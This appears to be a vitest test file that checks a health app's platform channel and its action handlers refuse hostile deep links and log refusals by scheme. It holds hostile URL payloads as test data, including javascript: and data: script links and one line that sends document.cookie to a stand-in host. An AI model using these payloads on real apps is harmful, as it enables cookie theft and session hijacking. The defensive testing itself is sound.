import { beforeEach, describe, expect, it, vi } from 'vitest';
import { ActionModel } from '@/base/models/action_model';
import type { PlatformChannel } from '@/channel/platform_channel';
import { monitoringRecorder } from '@/monitoring/monitoring_recorder';
import { Launcher } from '@/page/device/launcher';
import { CoverageJourneyActionHandler } from '../coverage_journey/shared/actions/coverage_journey_action_handler';
import { CoverageJourneyActionType } from '../coverage_journey/shared/actions/coverage_journey_action_type';
import { FinancialActionHandler } from '../financial/shared/actions/financial_action_handler';
import { FinancialActionType } from '../financial/shared/actions/financial_action_type';
import { ActionHandlerImpl } from '../loyalty/shared/actions/loyalty_action_handler_impl';
import { ActionType as LoyaltyActionType } from '../loyalty/shared/actions/loyalty_action_type';
import { HealthPlatformChannelImpl } from './health_platform_channel_impl';

const hostile = ['javascript:alert(document.cookie)', 'data:text/html,<script>alert(1)</script>', 'intent://x'];

/** The health channel over a host that records every link it is handed, and a launcher that opens anything. */
function world() {
  const handed: string[] = [];
  const record = vi.fn(async (url: string) => void handed.push(url));
  const host = { openDeeplink: record, shareSocialNetwork: record } as unknown as PlatformChannel;
  const channel = new HealthPlatformChannelImpl({ channel: host, remoteConfig: {} as never });
  const launcher = new Launcher({
    reporter: { notify: async () => undefined },
    opener: { canOpen: async () => true, open: async (url) => void handed.push(url.href) },
  });
  return { channel, launcher, handed };
}

const settle = () => new Promise((resolve) => setTimeout(resolve, 0));
const action = (type: string, deeplink: string) => new ActionModel({ type, analytics: 'a', deeplink });

beforeEach(() => monitoringRecorder.clear());

describe('server links of the health screens', () => {
  const handlers: [string, readonly string[], (w: ReturnType<typeof world>, a: ActionModel) => unknown][] = [
    [
      'coverage journey',
      CoverageJourneyActionType.values.map((t) => t.wireValue),
      (w, a) => new CoverageJourneyActionHandler({ channel: w.channel, launcher: w.launcher }).handleAction(a),
    ],
    [
      'financial',
      FinancialActionType.values.map((t) => t.wireValue),
      (w, a) => new FinancialActionHandler(w.channel).handleAction(a),
    ],
    [
      'loyalty',
      LoyaltyActionType.values.map((t) => t.wireValue),
      (w, a) => new ActionHandlerImpl(w.channel).handleAction(a),
    ],
  ];

  it.each(handlers)('no %s action type hands a hostile link on', async (_name, types, run) => {
    // The same handler hands a good link on, so the table reaches the code that opens links.
    const control = world();
    await run(control, action('open_deeplink', 'https://planodesaude.vulmora.com.br/ajuda'));
    await settle();
    expect(control.handed).toEqual(['https://planodesaude.vulmora.com.br/ajuda']);
    for (const type of types) {
      for (const link of hostile) {
        const w = world();
        await run(w, action(type, link));
        await settle();
        expect(w.handed, `${type} with ${link}`).toEqual([]);
      }
    }
  });

  it('drops a refused link once, with its scheme and not its address; good links go through', async () => {
    const w = world();
    await w.channel.openDeeplink('javascript:fetch("https://x.example/?t="+document.cookie)');
    await w.channel.openDeeplink('/plano-de-saude/financeiro');
    await w.channel.openDeeplink('https://planodesaude.vulmora.com.br/ajuda');
    await w.channel.openDeeplink('tel:+551140040000');
    expect(w.handed).toEqual([
      '/plano-de-saude/financeiro',
      'https://planodesaude.vulmora.com.br/ajuda',
      'tel:+551140040000',
    ]);
    expect(monitoringRecorder.reports.map((r) => [r.errorClass, r.message])).toEqual([
      ['RefusedServerLink', 'A server link with the scheme "javascript:" was refused'],
    ]);
    expect(monitoringRecorder.reports[0]?.context).toContain('HealthPlatformChannel');
  });
});
